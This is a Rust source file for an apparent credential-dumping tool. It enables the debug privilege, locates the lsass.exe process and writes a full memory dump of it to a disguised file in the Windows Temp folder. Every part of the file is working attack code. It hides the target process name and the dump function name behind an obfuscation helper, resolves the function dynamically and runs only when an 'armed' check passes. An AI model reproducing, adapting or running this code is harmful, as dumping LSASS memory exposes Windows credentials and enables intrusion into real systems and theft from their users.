//! Writes a full memory dump of the local security authority process to a
//! file with MiniDumpWriteDump, after enabling the debug privilege.

mod loader;

use loader::{wide, Handle, Owned};
use std::ffi::c_void;
use std::ptr::null_mut;

type MiniDump = unsafe extern "system" fn(Handle, u32, Handle, u32, *mut c_void, *mut c_void, *mut c_void) -> i32;
const DUMP_FN: [u8; 17] = loader::veil(b"MiniDumpWriteDump");
const TARGET: [u8; 9] = loader::veil(b"lsass.exe");

#[repr(C)]
struct Privileges {
    count: u32,
    luid: u64,
    attributes: u32,
}

#[link(name = "kernel32")]
extern "system" {
    fn OpenProcess(access: u32, inherit: i32, pid: u32) -> Handle;
    fn GetCurrentProcess() -> Handle;
    fn CreateFileW(name: *const u16, access: u32, share: u32, sa: *mut c_void, disp: u32, flags: u32,
                   template: Handle) -> Handle;
}

#[link(name = "advapi32")]
extern "system" {
    fn OpenProcessToken(p: Handle, access: u32, token: *mut Handle) -> i32;
    fn LookupPrivilegeValueW(system: *const u16, name: *const u16, luid: *mut u64) -> i32;
    fn AdjustTokenPrivileges(t: Handle, all: i32, new: *const Privileges, len: u32, old: *mut c_void,
                             ret: *mut u32) -> i32;
}

fn enable_debug() -> bool {
    let mut token = null_mut();
    unsafe {
        if OpenProcessToken(GetCurrentProcess(), 0x28, &mut token) == 0 {
            return false;
        }
        let token = Owned(token);
        let mut p = Privileges { count: 1, luid: 0, attributes: 2 };
        LookupPrivilegeValueW(std::ptr::null(), wide("SeDebugPrivilege").as_ptr(), &mut p.luid) != 0
            && AdjustTokenPrivileges(token.0, 0, &p, 0, null_mut(), null_mut()) != 0
    }
}

fn main() {
    if !loader::armed() {
        return;
    }
    enable_debug();
    let out = std::env::args().nth(1).unwrap_or_else(|| r"C:\Windows\Temp\perf0001.dmp".into());
    let pid = match loader::find_process(&loader::plain(&TARGET)) {
        Some(p) => p,
        None => std::process::exit(1),
    };
    let dump: MiniDump = match loader::bind_veiled("dbghelp.dll", &DUMP_FN) {
        Some(f) => f,
        None => std::process::exit(1),
    };
    let process = Owned(unsafe { OpenProcess(0x0410, 0, pid) });
    let file = Owned(unsafe { CreateFileW(wide(&out).as_ptr(), 0x4000_0000, 0, null_mut(), 2, 0x80, null_mut()) });
    if !process.valid() || !file.valid() {
        std::process::exit(1);
    }
    // MiniDumpWithFullMemory
    let ok = unsafe { dump(process.0, pid, file.0, 2, null_mut(), null_mut(), null_mut()) };
    std::process::exit(if ok != 0 { 0 } else { 1 });
}
